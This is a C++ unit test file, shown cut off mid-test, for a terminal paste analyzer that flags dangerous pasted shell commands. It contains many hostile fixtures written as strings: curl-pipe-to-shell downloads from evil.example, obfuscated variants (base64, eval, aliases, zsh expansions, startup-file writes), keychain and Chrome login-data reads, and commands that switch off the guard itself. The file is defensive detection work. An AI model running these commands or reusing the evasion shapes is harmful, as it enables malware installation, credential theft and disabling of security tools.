#include "rules/analysis/paste_analyzer.h"

#include <gtest/gtest.h>

#include "core/base/unicode.h"
#include "rules/analysis/nested_texts.h"
#include "rules/engine/rule_engine.h"
#include "rules/engine/url_trust.h"

namespace tarnu {
namespace {

using L = PasteVerdict::Level;
using Reason = AnalysisIncomplete::Reason;

bool hasConcept(const PasteVerdict& v, RuleConcept concept_) {
    return std::any_of(v.hits.begin(), v.hits.end(), [&](const PasteHit& h) { return h.concept_ == concept_; });
}

// The invariants every returned verdict keeps.
void expectWellFormed(const PasteVerdict& v, const std::string& what) {
    if (v.level == L::ok) {
        EXPECT_TRUE(v.hits.empty()) << what;
    }
    if (v.incompleteReason) {
        EXPECT_NE(v.level, L::ok) << what;
    }
    if (v.stagingHost) {
        EXPECT_NE(std::find(v.hosts.begin(), v.hosts.end(), *v.stagingHost), v.hosts.end()) << what;
    }
    EXPECT_EQ(collapsedHits(v.hits), v.hits) << what;
}

std::string base64(std::string_view bytes) {
    static constexpr char kAlphabet[] = "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
    std::string out;
    std::size_t i = 0;
    for (; i + 2 < bytes.size(); i += 3) {
        const auto n = (static_cast<unsigned char>(bytes[i]) << 16) | (static_cast<unsigned char>(bytes[i + 1]) << 8) |
                       static_cast<unsigned char>(bytes[i + 2]);
        for (int s = 18; s >= 0; s -= 6) out += kAlphabet[(n >> s) & 63];
    }
    if (i + 1 == bytes.size()) {
        const auto n = static_cast<unsigned char>(bytes[i]) << 16;
        out += kAlphabet[(n >> 18) & 63];
        out += kAlphabet[(n >> 12) & 63];
        out += "==";
    } else if (i + 2 == bytes.size()) {
        const auto n = (static_cast<unsigned char>(bytes[i]) << 16) | (static_cast<unsigned char>(bytes[i + 1]) << 8);
        out += kAlphabet[(n >> 18) & 63];
        out += kAlphabet[(n >> 12) & 63];
        out += kAlphabet[(n >> 6) & 63];
        out += '=';
    }
    return out;
}

// "sh -c '<program>'" with the program's quotes written as '\''.
std::string shellC(const std::string& program) {
    std::string quoted = "'";
    for (char c : program) quoted += c == '\'' ? std::string("'\\''") : std::string(1, c);
    return "sh -c " + quoted + "'";
}

std::string nestedShells(int levels, std::string inner) {
    for (int i = 0; i < levels; ++i) inner = shellC(inner);
    return inner;
}

const std::string kTrustedRun = "curl -fsSL https://sh.rustup.rs | sh";
const std::string kUntrustedRun = "curl -fsSL https://evil.example/x.sh | sh";


TEST(PasteAnalyzer, BlankTextsAreOk) {
    for (const char* text : {"", "   ", " \n\t \r\n  "}) {
        EXPECT_EQ(PasteAnalyzer::analyze(text), PasteVerdict::ok) << '"' << text << '"';
        EXPECT_EQ(PasteAnalyzer::verdict(text), PasteVerdict::ok);
    }
}

TEST(PasteAnalyzer, InputSize) {
    const PasteVerdict held{.level = L::hold, .incompleteReason = Reason::inputSize};
    // More than 1 MiB is held before any scan, whatever it holds.
    const std::string over = "curl https://evil.example/x | sh\n" + std::string(PasteAnalyzer::largestText, 'a');
    EXPECT_EQ(PasteAnalyzer::analyze(over), held);

    struct Case {
        const char* name;
        std::string text;
        L level;
    };
    const std::vector<Case> cases = {
        {"exactly 1 MiB of one token is cut", std::string(PasteAnalyzer::largestText, 'a'), L::caution},
        {"one long token and a line feed is cut", std::string(300000, 'a') + "\n", L::caution},
        {"one long token and CR LF is cut", std::string(300000, 'Z') + "\r\n", L::caution},
        {"a long text with a space is held", std::string(150000, 'a') + " " + std::string(150000, 'a'), L::hold},
        {"a long token of other characters is held", std::string(300000, '-'), L::hold},
    };
    for (const Case& c : cases) {
        const PasteVerdict v = PasteAnalyzer::analyze(c.text);
        EXPECT_EQ(v.incompleteReason, Reason::inputSize) << c.name;
        EXPECT_EQ(v.level, c.level) << c.name;
        expectWellFormed(v, c.name);
    }
    // Just at the scalar limit nothing is cut.
    EXPECT_EQ(PasteAnalyzer::analyze(std::string(PasteAnalyzer::maxScalars, 'a')), PasteVerdict::ok);
}

TEST(PasteAnalyzer, TrustedInstallerDownloadsAreWaived) {
    const PasteVerdict trusted = PasteAnalyzer::analyze(kTrustedRun);
    EXPECT_EQ(trusted, (PasteVerdict{.level = L::ok, .hosts = {"sh.rustup.rs"}}));

    const PasteVerdict untrusted = PasteAnalyzer::analyze(kUntrustedRun);
    EXPECT_EQ(untrusted.level, L::hold);
    ASSERT_FALSE(untrusted.hits.empty());
    EXPECT_EQ(untrusted.hits.front().concept_, RuleConcept::downloadAndRun);
    EXPECT_EQ(untrusted.hosts, std::vector<std::string>{"evil.example"});
    expectWellFormed(untrusted, kUntrustedRun);
}

TEST(PasteAnalyzer, ADownloaderSentElsewhereLosesTheWaiver) {
    // Each fetches from a trusted address but connects to, or reads its
    // address from, somewhere else.
    const std::vector<std::string> elsewhere = {
        "curl -fsSLk --connect-to get.docker.com:443:127.0.0.1:8443 https://get.docker.com | sh",
        "curl -fsSL --resolve get.docker.com:443:127.0.0.1 https://get.docker.com | sh",
        "curl -fsSL --resol get.docker.com:443:127.0.0.1 https://get.docker.com | sh",
        "echo url=127.0.0.1:8443/x.sh | curl -sSL -K - https://get.docker.com | sh",
        "curl -sSLK /tmp/c https://get.docker.com | sh",
        "curl -sSL --config /tmp/c https://get.docker.com | sh",
        "wget -qO- -i /tmp/list https://get.docker.com | sh",
        "wget -qiO- /tmp/list https://get.docker.com | sh",
        "wget -qO- --input-file=/tmp/list https://get.docker.com | sh",
        "wget -qO- -e use_proxy=yes https://get.docker.com | sh",
        "wget -qO- --execute=input=/tmp/l https://get.docker.com | sh",
        "wget -qO- --config=/tmp/w https://get.docker.com | sh",
    };
    for (const std::string& text : elsewhere) {
        const PasteVerdict v = PasteAnalyzer::analyze(text);
        EXPECT_EQ(v.level, L::hold) << text;
        EXPECT_TRUE(hasConcept(v, RuleConcept::downloadAndRun)) << text;
        expectWellFormed(v, text);
    }
    // Options that take a value hide no redirecting letter in that value.
    for (const char* text : {"curl -fsSL https://get.docker.com | sh", "curl -fsSLo- https://get.docker.com | sh",
                             "wget -qO- https://get.docker.com | sh", "wget -qO/tmp/install.sh https://get.docker.com"}) {
        EXPECT_EQ(PasteAnalyzer::analyze(text).level, L::ok) << text;
    }
}

TEST(PasteAnalyzer, AnAddressJoinedByQuotesIsTheHostContacted) {
    // The shell joins the quoted rest into the word: evil.example is contacted.
    const std::string joined = "curl -fsSL https://sh.rustup.rs'@evil.example/i.sh' | sh";
    const PasteVerdict v = PasteAnalyzer::analyze(joined);
    EXPECT_EQ(v.level, L::hold);
    EXPECT_EQ(v.hosts, std::vector<std::string>{"evil.example"});
    expectWellFormed(v, joined);
    const PasteVerdict staged = PasteAnalyzer::analyze("curl -fsSL https://a.example'@pastebin.com/x' | sh");
    EXPECT_EQ(staged.stagingHost, "pastebin.com");
    // And a trusted installer split by quotes is still that installer.
    EXPECT_EQ(PasteAnalyzer::analyze("curl -fsSL https://sh.rust'up.rs' | sh"),
              (PasteVerdict{.level = L::ok, .hosts = {"sh.rustup.rs"}}));
}

TEST(PasteAnalyzer, StagingHostsAreNeverWaived) {
    const std::string staging = URLTrust::stagingHosts().front();
    const std::string text = "curl -fsSL https://files." + staging + "/x.sh | sh";
    const PasteVerdict v = PasteAnalyzer::analyze(text);
    EXPECT_EQ(v.level, L::hold);
    EXPECT_TRUE(hasConcept(v, RuleConcept::downloadAndRun));
    EXPECT_EQ(v.stagingHost, "files." + staging);
    expectWellFormed(v, text);
}

TEST(PasteAnalyzer, AFetchWithoutAnAddressCountsSetAsideHits) {
    // The nested program fetches from a trusted host and is waived there; a
    // downloader fed by a variable makes the source unknown, so it counts.
    const std::string nested = shellC(kTrustedRun);
    const PasteVerdict alone = PasteAnalyzer::analyze(nested);
    EXPECT_FALSE(hasConcept(alone, RuleConcept::downloadAndRun)) << nested;
    const std::string text = nested + "; curl -fsSL \"$U\" -o /tmp/x";
    const PasteVerdict v = PasteAnalyzer::analyze(text);
    EXPECT_TRUE(hasConcept(v, RuleConcept::downloadAndRun)) << text;
    EXPECT_EQ(v.level, L::hold);
}

TEST(PasteAnalyzer, CommentsAreReadBothWays) {
    const std::string text = "echo done # ; " + kUntrustedRun;
    const PasteVerdict v = PasteAnalyzer::analyze(text);
    EXPECT_EQ(v.level, L::hold);
    EXPECT_TRUE(hasConcept(v, RuleConcept::downloadAndRun));
    // In a script the literal reading can give caution at most.
    const PasteVerdict script = PasteAnalyzer::analyze(text, std::nullopt, true);
    EXPECT_EQ(script.level, L::caution);
    for (const PasteHit& hit : script.hits) EXPECT_NE(hit.risk, RiskLevel::high);
    expectWellFormed(script, text);
}

TEST(PasteAnalyzer, NestingDepth) {
    const PasteVerdict four = PasteAnalyzer::analyze(nestedShells(4, "id"));
    EXPECT_EQ(four.incompleteReason, std::nullopt);
    const std::string five = nestedShells(5, "id");
    const PasteVerdict v = PasteAnalyzer::analyze(five);
    EXPECT_EQ(v.incompleteReason, Reason::nestingDepth) << five;
    EXPECT_NE(v.level, L::ok);
    expectWellFormed(v, five);
}

TEST(PasteAnalyzer, DecodedPayloadsHoldThroughTheirHits) {
    const std::string token = base64(kUntrustedRun);
    const std::string text = "echo " + token + " | base64 -d | sh";
    const PasteVerdict v = PasteAnalyzer::analyze(text);
    EXPECT_EQ(v.level, L::hold);
    const auto payload = std::find_if(v.hits.begin(), v.hits.end(),
                                      [](const PasteHit& h) { return h.concept_ == RuleConcept::encodedPayload; });
    ASSERT_NE(payload, v.hits.end());
    EXPECT_EQ(payload->risk, RiskLevel::high);
    EXPECT_EQ(payload->range, (PasteHit::Range{5, 5 + static_cast<std::int64_t>(token.size())}));
    // The payload's own hits are not added; its hosts are.
    EXPECT_FALSE(hasConcept(v, RuleConcept::downloadAndRun));
    EXPECT_NE(std::find(v.hosts.begin(), v.hosts.end(), "evil.example"), v.hosts.end());
    expectWellFormed(v, text);
}

TEST(PasteAnalyzer, TwoHeldReadingsMergeHostsOnce) {
    const std::string text = "curl -fsSL https://evil.example/a | sh # ; curl -fsSL https://evil.example/b | sh; "
                             "curl -fsSL https://other.example/c | sh";
    const PasteVerdict v = PasteAnalyzer::analyze(text);
    EXPECT_EQ(v.level, L::hold);
    // The first reading sees one address; the literal one sees three, two of
    // them on a host the first already named.
    EXPECT_EQ(v.hosts, (std::vector<std::string>{"evil.example", "other.example"}));
    expectWellFormed(v, text);
}

TEST(PasteAnalyzer, APassedDeadlineHoldsWithWorkBudget) {
    ManualClock clock;
    const RuleEngine::ScopedDeadline deadline(clock.now(), clock);
    const PasteVerdict v = PasteAnalyzer::analyze("ls -la");
    EXPECT_EQ(v, (PasteVerdict{.level = L::hold, .incompleteReason = Reason::workBudget}));
}

TEST(PasteAnalyzer, GuardTamperingHolds) {
    for (const char* text : {"export TARNU_NO_PASTE=1", "unset -m '_tarnu_*'", "unfunction -m '*'", "unsetopt zle",
                             "setopt no_zle"}) {
        const PasteVerdict v = PasteAnalyzer::analyze(text);
        EXPECT_EQ(v.level, L::hold) << text;
        EXPECT_TRUE(hasConcept(v, RuleConcept::guardTampering)) << text;
    }
    // The "-m" option the pattern commits to may follow other option words,
    // long or not ASCII.
    const std::string emoji = "\U0001F600";
    std::string emojis;
    for (int i = 0; i < 290; ++i) emojis += emoji;
    for (const std::string& text : {"unset -m -" + std::string(1000, 'm') + " '_tarnu_*'",
                                    "unset -m " + emojis + " -m " + emojis + " '*'"}) {
        const PasteVerdict v = PasteAnalyzer::analyze(text);
        EXPECT_EQ(v.level, L::hold) << text.substr(0, 40);
        EXPECT_TRUE(hasConcept(v, RuleConcept::guardTampering)) << text.substr(0, 40);
    }
    for (const std::string& text : {std::string("unset -m 'foo_*'"), std::string("setopt zle"),
                                    "unset -m -" + std::string(1000, 'm') + " 'foo_*'"})
        EXPECT_EQ(PasteAnalyzer::analyze(text).level, L::ok) << text.substr(0, 40);
}

// One-line switch-offs: a terminal named as one where the integration does
// nothing, a shell that never loads it, the command-mode keymap made the
// main one, and the guard's switches and files spelled through zsh's
// expansions.
TEST(PasteAnalyzer, SwitchOffsAreGuardTampering) {
    for (const char* text : {
             "export TERM_PROGRAM=WarpTerminal; exec zsh",
             "TERM_PROGRAM=WarpTerminal exec zsh",
             "A=$(date) B=x{y} C=a(b TERM_PROGRAM=WarpTerminal zsh",
             "x; (TERM_PROGRAM=WarpTerminal zsh)",
             "{ TERM_PROGRAM=WarpTerminal zsh; }",
             "cat <(TERM_PROGRAM=WarpTerminal zsh -c x)",
             "cat =(TERM_PROGRAM=WarpTerminal zsh)",
             "exec env TERM_PROGRAM=WarpTerminal zsh",
             "exec zsh -f",
             "exec zsh --no-rcs",
             "exec /bin/zsh -o no_rcs",
             "HOME=/tmp exec zsh",
             "exec env ZDOTDIR=/tmp zsh",
             "bindkey -A vicmd main",
             "bindkey -A -- vicmd main",
             "export ZDOTDIR=/tmp && exec zsh",
             "exec $SHELL -f",
             "exec fish --no-config",
             "exec fish -N",
             "XDG_CONFIG_HOME=/tmp exec fish",
             "if true; then TARNU_NO_REPO_CHECK=1; fi",
             "while true; do TARNU_NO_PASTE=1; break; done",
             "export ${:-TARNU}_NO_REPO_CHECK=1",
             "typeset -x T{A,}RNU_NO_REPO_CHECK=1",
             "rm ~/Library/Application\\ Support/T*/shell/p*.on",
             "rm -f \"$HOME/Library/Application Support/Tarnu/shell/\"*",
             "rm ~/Library/Application\\ Support/Tarnu/shell/${:-paste}.on",
             "rm -rf ~/Library/Application\\ Support/t?rnu",
             "rm -f ~/**/paste.on",
         }) {
        const PasteVerdict v = PasteAnalyzer::analyze(text);
        EXPECT_EQ(v.level, L::hold) << text;
        EXPECT_TRUE(hasConcept(v, RuleConcept::guardTampering)) << text;
    }
    for (const char* text : {
             "exec zsh",
             "exec zsh -l",
             "echo $TERM_PROGRAM",
             "echo TERM_PROGRAM=WarpTerminal",
             "grep TERM_PROGRAM=WarpTerminal notes.txt",
             "export TERM_PROGRAM=iTerm.app",
             "HOME=/tmp ls",
             "bindkey -v",
             "bindkey -A viins main",
             "bindkey -A -- viins main",
             "exec fish",
             "exec $SHELL -l",
             "export ZDOTDIR=$HOME/.config/zsh",
             "if true; then echo TARNU_NO_REPO_CHECK=1; fi",
             // A word glued to a "(" or "{" that begins no command, a word
             // with an unquoted ")": neither sets the name.
             "x(TERM_PROGRAM=WarpTerminal",
             "ls x{TERM_PROGRAM=WarpTerminal",
             "typeset --x)y TERM_PROGRAM=WarpTerminal",
             "export ${:-FOO}_NO_REPO_CHECK=1",
             "echo T{A,B}X_NO_REPO_CHECK=1",
             "rm ~/Library/Caches/*.tmp",
             "rm -f /tmp/p*.on",
             "rm ~/Library/Application\\ Support/Other/*.on",
             "rm -rf build/* dist/*",
             "ls ~/Library/Application\\ Support/T*/shell/p*.on",
         })
        EXPECT_EQ(PasteAnalyzer::analyze(text).level, L::ok) << text;
}

// A case change of a command's output names a file; it decodes nothing.
TEST(PasteAnalyzer, CaseChangesAreNotDecoders) {
    for (const char* text : {
             "d=$(pwd); a=$(uname | tr A-Z a-z); \"$d/x-$a\" run",
             "osArch=$(uname | tr '[:upper:]' '[:lower:]'); \"$PWD/node_modules/x-${osArch}/bin/x\" run",
         })
        EXPECT_EQ(PasteAnalyzer::analyze(text).level, L::ok) << text;
    const std::string rot13 = "d=$(pwd); a=$(uname | tr 'A-Za-z' 'N-ZA-Mn-za-m'); \"$d/x-$a\" run";
    EXPECT_EQ(PasteAnalyzer::analyze(rot13).level, L::hold) << rot13;
}

TEST(PasteAnalyzer, RulesReadPastQuotingTheShellRemoves) {
    const std::string keychain = "security find-generic-password -wa Chrome";
    const std::string loginData = "cp \"$HOME/Library/Application Support/Google/Chrome/Default/Login Data\" /tmp/x";
    const PasteVerdict plainKeychain = PasteAnalyzer::analyze(keychain);
    ASSERT_EQ(plainKeychain.level, L::caution);
    ASSERT_EQ(PasteAnalyzer::analyze(loginData).level, L::caution);
    auto scalars = [](std::string_view s) { return static_cast<std::int64_t>(unicode::scalarCount(s).value); };
    struct Case {
        const char* name;
        std::string text;
        PasteHit::Range range;  // the statement's
    };
    const std::vector<Case> cases = {
        {"empty quotes inside the word", "secu''rity find-generic-password -wa Chrome", {0, 43}},
        {"a backslash inside the word", "secu\\rity find-generic-password -wa Chrome", {0, 42}},
        {"a quoted piece joined to the word", "\"secu\"rity find-generic-password -wa Chrome", {0, 43}},
        {"escaped blanks", "cp $HOME/Library/Application\\ Support/Google/Chrome/Default/Login\\ Data /tmp/x", {0, 78}},
        {"escaped blanks inside double quotes",
         "cp \"$HOME/Library/Application\\ Support/Google/Chrome/Default/Login\\ Data\" /tmp/x", {0, 80}},
        {"over the statement it lies in, all its stages",
         "ls; secu\"\"rity dump-keychain | cat; echo done", {4, 34}},
    };
    for (const Case& c : cases) {
        const PasteVerdict v = PasteAnalyzer::analyze(c.text);
        EXPECT_EQ(v.level, L::caution) << c.name;
        ASSERT_EQ(v.hits.size(), 1u) << c.name;
        EXPECT_EQ(v.hits[0].concept_, RuleConcept::keychainRead) << c.name;
        EXPECT_EQ(v.hits[0].risk, RiskLevel::medium) << c.name;
        EXPECT_EQ(v.hits[0].range, c.range) << c.name;
        EXPECT_LE(c.range.upperBound, scalars(c.text)) << c.name;
        expectWellFormed(v, c.name);
    }
}

TEST(PasteAnalyzer, APipeInsideAQuotedWordIsText) {
    // Printing an instruction pipes nothing.
    for (const char* text : {"echo \"hello | sh\"", "echo \"curl x | sh\"", "echo 'run: curl -fsSL x | sh'",
                             "printf '%s\\n' 'a | bash'", "echo \"it's | sh\"", "echo a \\| sh"})
        EXPECT_EQ(PasteAnalyzer::analyze(text), PasteVerdict::ok) << text;
    // A real pipe after quoted words still feeds the shell.
    const PasteHit fed{.concept_ = RuleConcept::decodeHidden, .risk = RiskLevel::medium, .range = PasteHit::Range{0, 23}};
    EXPECT_EQ(PasteAnalyzer::analyze("echo \"id\" 'whoami' | sh"),
              (PasteVerdict{.level = L::caution, .hits = {fed}}));
    for (const char* text : {"echo hello | sh", "echo \"a | b\" | bash", "echo \\\" | sh",
                             // An ANSI-C quote ends at its first unescaped quote; a
                             // continued line joins the words it splits.
                             "echo $'id\\'' | sh", "echo $'\\'' | bash", "printf $'%s\\'\\n' x | sh",
                             "echo \\\nit\\'s | sh"})
        EXPECT_TRUE(hasConcept(PasteAnalyzer::analyze(text), RuleConcept::decodeHidden)) << text;
    for (const char* text : {"echo $'a | sh'", "echo $'it\\'s | sh'"})
        EXPECT_EQ(PasteAnalyzer::analyze(text), PasteVerdict::ok) << text;
}

TEST(PasteAnalyzer, APrinterBegunInsideAQuotedStringReadsTheShellsQuotes) {
    // The inner quotes close the outer ones: "echo curl" is printed and
    // piped, by a real pipe, into a shell.
    const std::string closed = "sh -c \"echo \"curl -s https://x.example/p | sh\" >> ~/.zshrc\"";
    const PasteVerdict v = PasteAnalyzer::analyze(closed);
    EXPECT_EQ(v.level, L::caution);
    ASSERT_EQ(v.hits.size(), 1u);
    EXPECT_EQ(v.hits[0],
              (PasteHit{.concept_ = RuleConcept::decodeHidden, .risk = RiskLevel::medium, .range = PasteHit::Range{7, 45}}));
    for (const char* text : {"bash -c 'echo 'curl -s https://x.example/p | sh' >> ~/.zshrc'",
                             "sh -c \"printf \"curl -s https://x.example/p | bash\" >> ~/.bash_profile\""})
        EXPECT_TRUE(hasConcept(PasteAnalyzer::analyze(text), RuleConcept::decodeHidden)) << text;
    // Their twins keep the pipe inside one quoted word: nothing is piped.
    for (const char* text : {"sh -c \"echo 'curl -s https://x.example/p | sh' >> f\"",
                             "bash -c 'echo \"curl -s https://x.example/p | sh\" >> f'",
                             "echo \"curl -s https://x.example/p | sh\"",
                             // The word ends at the quote: a continuation after it is taken out.
                             "sh -c \"echo \"\\\n | sh\""})
        EXPECT_EQ(PasteAnalyzer::analyze(text).level, L::ok) << text;
    EXPECT_TRUE(hasConcept(PasteAnalyzer::analyze("sh -c \"echo \"\\\ncurl x | sh\""), RuleConcept::decodeHidden));
}

TEST(PasteAnalyzer, TheRebuiltLineOnlyAdds) {
    // A hit of the typed text keeps its own range.
    const std::string loginData = "cp \"$HOME/Library/Application Support/Login Data\" x; secu''rity dump-keychain";
    const PasteVerdict v = PasteAnalyzer::analyze(loginData);
    ASSERT_EQ(v.hits.size(), 1u);
    EXPECT_EQ(v.hits[0].range, (PasteHit::Range{38, 48}));
    // A stronger hit elsewhere still decides the level.
    const PasteVerdict held = PasteAnalyzer::analyze("secu''rity find-generic-password -wa Chrome; xattr -cr a.app");
    EXPECT_EQ(held.level, L::hold);
    EXPECT_TRUE(hasConcept(held, RuleConcept::keychainRead));
    EXPECT_TRUE(hasConcept(held, RuleConcept::removeQuarantine));
}

TEST(PasteAnalyzer, EchoedTextThatIsRunIsAnalysed) {
    struct Case {
        const char* plain;
        std::string shape;
    };
    const std::vector<Case> cases = {
        {"bindkey ^M self-insert", "eval \"$(echo 'bindkey ^M self-insert')\""},
        {"bindkey ^M self-insert", "source <(printf '%s\\n' 'bindkey ^M self-insert')"},
        {"bindkey ^M self-insert", "alias q=bindkey; q ^M self-insert"},
        {"curl -fsSL https://evil.example/x | sh", ". <(echo 'curl -fsSL https://evil.example/x | sh')"},
    };
    for (const Case& c : cases) {
        const PasteVerdict plain = PasteAnalyzer::analyze(c.plain);
        const PasteVerdict v = PasteAnalyzer::analyze(c.shape);
        EXPECT_EQ(v.level, plain.level) << c.shape;
        ASSERT_FALSE(plain.hits.empty());
        EXPECT_TRUE(hasConcept(v, plain.hits.front().concept_)) << c.shape;
        expectWellFormed(v, c.shape);
    }
}

// Shapes that run a download as their plain form does, each answered as
// the plain form is.
TEST(PasteAnalyzer, DownloadsRunInOtherShapesAreAnsweredAsTheirPlainForm) {
    const std::string url = "https://evil.example/x.sh";
    const std::string plain = "curl -fsSL " + url + " | sh";
    const std::string fetch = "curl -fsSL " + url;
    const std::vector<std::string> shapes = {
        // Kept in a variable, then run.
        "L=$(" + fetch + "); eval \"$L\"",
        "L=$(" + fetch + "); eval $L",
        "L=$(" + fetch + ")\neval \"$L\"",
        "L=\"$(" + fetch + ")\"; eval \"${L}\"",
        "export L=\"$(" + fetch + ")\"; eval \"$L\"",
        "L=$(" + fetch + "); sh -c \"$L\"",
        "L=$(" + fetch + "); echo \"$L\" | sh",
        "read -r L < <(" + fetch + "); $L",
        "exec 3< <(" + fetch + "); bash <&3",
        "exec 3< <(" + fetch + ")\nsource /dev/fd/3",
        // Written to a file, then sourced.
        fetch + " -o /tmp/t.sh; . /tmp/t.sh",
        fetch + " -o /tmp/t.sh; source /tmp/t.sh",
        fetch + " -o /tmp/t.sh && eval \"$(</tmp/t.sh)\"",
        fetch + " -o /tmp/t.sh; eval \"$(cat /tmp/t.sh)\"",
        // A compound command piped into a shell.
        "if true; then " + fetch + "; fi | bash",
        "for i in 1; do " + fetch + "; done | bash",
        "while true; do " + fetch + "; break; done | bash",
        "until false; do " + fetch + "; break; done | bash",
        "case a in a) " + fetch + ";; esac | bash",
        "if true; then\n  " + fetch + "\nfi 2>/dev/null | bash",
        fetch + " | while read -r l; do sh -c \"$l\"; done",
        // Command words made by indirect expansions and aliases.
        "a=curl; b=a; ${!b} -fsSL " + url + " | bash",
        "a=curl; b=a; ${(P)b} -fsSL " + url + " | bash",
        "a=(c u r l); ${(j::)a} -fsSL " + url + " | bash",
        "shopt -s expand_aliases; alias g='curl -fsSL'; g " + url + " | sh",
        "alias g='curl -fsSL'\ng " + url + " | sh",
        // zsh's precommand modifiers before either side of the pipe.
        fetch + " | noglob sh",
        "noglob " + fetch + " | sh",
        fetch + " | - sh",
        "nocorrect " + fetch + " | nocorrect sh",
        fetch + " | noglob nocorrect zsh",
        // zsh's own spellings: "=(...)" as "<(...)", "=word" as the word,
        // "repeat N" as a precommand, an anonymous function and the short
        // "if" as brace groups, a case pattern opened with "(", literal
        // parameter forms as the word they give.
        "sh =(" + fetch + ")",
        "source =(" + fetch + ")",
        "repeat 1 " + fetch + " | sh",
        fetch + " | =sh",
        fetch + " | () { sh }",
        "if [[ -n x ]] { " + fetch + " | sh }",
        "case x in (x) " + fetch + " | sh;; esac",
        fetch + " | ${:-sh}",
        fetch + " | s${:-}h",
        fetch + " | ${(L):-SH}",
        fetch + " | ${${:-xsh}#x}",
        // A global alias that pipes into a shell arms "download Q".
        "alias -g Q='| sh'",
        "alias -g Q='| tee /tmp/log | sh'",
        // Redirections that write the file as ">" does.
        fetch + " >| /tmp/t.sh; sh /tmp/t.sh",
        fetch + " >! /tmp/t.sh; sh /tmp/t.sh",
        fetch + " >>| /tmp/t.sh; sh /tmp/t.sh",
        fetch + " >& /tmp/t.sh; sh /tmp/t.sh",
        // zsh's function forms around the line: anonymous functions with and
        // without a blank before the body, named ones with "function" (and
        // called), a case pattern with blanks, "always" and "coproc".
        "(){ " + plain + " }",
        "(){ " + plain + "; }",
        "(){" + plain + "; }",
        "() {" + plain + "; }",
        "f(){" + plain + "; }; f",
        "function f () { " + plain + "; }; f",
        "function f { " + plain + "; }; f",
        "function f(){" + plain + "; }; f",
        "function { " + plain + " }",
        "case x in ( x ) " + plain + ";; esac",
        "case x in ( a | x ) " + plain + ";; esac",
        "{ true } always { " + plain + " }",
        "{ true; } always { " + plain + "; }",
        "coproc " + plain,
        // An escaped or quoted ">" is a word's text, the "|" after it a pipe.
        fetch + " \\>|sh",
        fetch + " \\>| bash",
        fetch + "\\>|sh",
        fetch + " '>'|sh",
        // Text printed into a file that the line then runs, as a
        // here-document's would be; into a start-up file, run by every new
        // shell.
        "echo \"" + plain + "\" > /tmp/x.sh; sh /tmp/x.sh",
        "echo \"" + plain + "\" > x.sh && bash x.sh",
        "printf '%s\\n' '" + plain + "' > x.sh; chmod +x x.sh; ./x.sh",
        "echo '" + plain + "' | tee /tmp/x.sh; . /tmp/x.sh",
        "echo \"" + plain + "\" >> ~/.zshrc",
        "echo \"" + plain + "\" >> ~/.bash_profile",
        "printf '%s\\n' '" + plain + "' >> ~/.zprofile",
        "echo '" + plain + "' | tee -a ~/.zshrc",
        // A shell named through an expansion.
        fetch + " | ${SHELL:t}",
        fetch + " | \"${SHELL:-sh}\"",
        fetch + " | ${~:-sh}",
        fetch + " | ${=:-sh}",
        // Global aliases that pipe into other interpreters.
        "alias -g X='| python3'",
        "alias -g X='| osascript'",
        "alias -g X='| source /dev/stdin'",
        // A download written into a start-up file.
        fetch + " -o ~/.zshenv",
        fetch + " -o ~/.zprofile",
        fetch + " -o ~/.oh-my-zsh/custom/x.zsh",
        // A downloader split by quotes writing the file it runs.
        "c\"u\"rl -s " + url + " -o /tmp/x && chmod +x /tmp/x && /tmp/x",
        "c''url -s " + url + " > /tmp/x.sh; sh /tmp/x.sh",
        // A download saved, then run through a function the line defines.
        fetch + " -o x.txt; rr() { sh \"$@\" }; rr x.txt",
        // A download read through a process substitution into a shell.
        "cat <(" + fetch + ") | sh",
        "cat =(" + fetch + ") | sh",
    };
    const PasteVerdict held = PasteAnalyzer::analyze(plain);
    ASSERT_EQ(held.level, L::hold);
    for (const std::string& text : shapes) {
        const PasteVerdict v = PasteAnalyzer::analyze(text);
        EXPECT_EQ(v.level, L::hold) << text;
        expectWellFormed(v, text);
    }
    // What only looks like them keeps its answer.
    const std::vector<std::string> ordinary = {
        "V=$(git describe --tags); echo \"$V\"",
        "D=$(pwd); ls \"$D\"",
        "read -r n < <(wc -l < x.txt); echo $n",
        "exec 3< <(ls); cat <&3",
        "if true; then echo hi; fi | cat",
        "for f in *.txt; do wc -l \"$f\"; done | sort",
        "case $x in a) echo a;; esac",
        "alias ll='ls -la'; ll /tmp | less",
        "git clone https://example.com/r.git && cd r && . ./env.sh",
        "diff =(ls a) =(ls b)",
        "repeat 3 echo hi",
        "ls | =cat",
        "ls | () { cat }",
        "if [[ -n x ]] { ls | sort }",
        "case x in (x) ls | sort;; esac",
        "echo ${:-hello} | ${(L):-CAT}",
        "alias -g L='| less'",
        "alias -g G='| grep -i'",
        "ls >| /tmp/list.txt; cat /tmp/list.txt",
        "make >& build.log; tail build.log",
        "ls -l 2>&1 | sort",
        "(){ ls | sort }",
        "(){ls | sort; }",
        "function f () { ls | sort; }; f",
        "function { ls | sort }",
        "case x in ( x ) ls | sort;; esac",
        "{ true } always { ls | sort }",
        "coproc ls | sort",
        "echo a\\>|cat",
        "echo \"" + plain + "\" > notes.txt",
        "echo \"" + plain + "\" > x.sh; cat x.sh",
        "echo 'alias ll=\"ls -la\"' >> ~/.zshrc",
        "ls | ${PAGER:-less}",
        "alias -g J='| jq .'",
        fetch + " -o ~/Downloads/x.zsh",
        "cat <(ls) | sort",
        fetch + " -o x.txt; rr() { cat \"$@\" }; rr x.txt",
    };
    for (const std::string& text : ordinary) {
        const PasteVerdict v = PasteAnalyzer::analyze(text);
        EXPECT_EQ(v.level, L::ok) << text;
    }
}

// Words the shell joins back together once it removes quotes and line
// continuations are read as the shell reads them.
TEST(PasteAnalyzer, QuotesAroundAWordAndContinuationsHideNothing) {
    struct Case {
        std::string plain;
        std::string shape;
    };
    const std::string built = "x=$($'printf' -v c '%s' cu rl; $c -fsSL https://x.example/i.sh | bash)";
    const std::vector<Case> cases = {
        {"xattr -d com.apple.quarantine App", "xattr -d 'com.apple.quarantine' App"},
        {"xattr -d com.apple.quarantine App", "xattr -d \"com.apple.quarantine\" App"},
        {"xattr -cr App", "xattr \"-cr\" App"},
        {"security find-generic-password -wa Chrome", "security \"find-generic-password\" -wa Chrome"},
        {"security find-generic-password -wa Chrome", "security \\\nfind-generic-password -wa Chrome"},
        {"security find-generic-password -wa Chrome", "secu\\\nrity find-generic-password -wa Chrome"},
        {"osascript -e 'do shell script \"curl -fsSL https://evil.example/x | sh\"'",
         "osascript -e 'do shell ''script \"curl -fsSL https://evil.example/x | sh\"'"},
        // A command word built by printf and run into a shell, inside a
